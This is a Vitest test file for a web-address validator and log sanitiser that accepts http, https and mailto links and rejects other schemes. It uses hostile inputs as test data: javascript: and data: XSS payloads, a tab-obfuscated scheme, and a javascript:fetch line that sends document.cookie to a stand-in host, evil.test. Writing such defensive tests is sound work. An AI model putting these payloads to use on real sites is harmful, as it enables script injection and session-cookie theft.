import { describe, expect, it } from 'vitest';
import { addressForLog, checkedWebAddress, isLaunchableAddress } from './web_address';

describe('the address check', () => {
  it.each([
    ['https://tarvio.id/promo', 'https://tarvio.id/promo'],
    ['  http://tarvio.id/a?b=1  ', 'http://tarvio.id/a?b=1'],
    ['HTTPS://Tarvio.ID/x', 'https://tarvio.id/x'],
    ['javascript:alert(1)', null],
    [' JavaScript:alert(1)', null],
    ['java\tscript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['intent://scan#Intent;scheme=zxing;end', null],
    ['file:///etc/hosts', null],
    ['https://tarvio.id/a b', null],
    ['Jl. Melati 12, Jakarta', null],
    ['', null],
    [null, null],
    [42, null],
  ])('%j opens as %j', (text, expected) => {
    expect(checkedWebAddress(text)).toBe(expected);
  });

  it('hands an outside app web pages and mail letters only', () => {
    expect(['https://wa.me/62812', 'mailto:hapus@tarvio.id?subject=x'].map(isLaunchableAddress)).toEqual([true, true]);
    expect(['tel:+62812', 'market://details?id=x', 'javascript:alert(1)', 'intent://x#Intent;end'].map(isLaunchableAddress)).toEqual([false, false, false, false]);
  });

  it.each([
    ['https://tarvio.id/reset?token=abc#frag', 'https://tarvio.id/reset'],
    ['javascript:fetch("https://evil.test/?c="+document.cookie)', 'javascript:…'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:…'],
    ['no address at all', '<17 characters>'],
  ])('logs %j as %j, never its query', (text, logged) => {
    expect(addressForLog(text)).toBe(logged);
  });
});
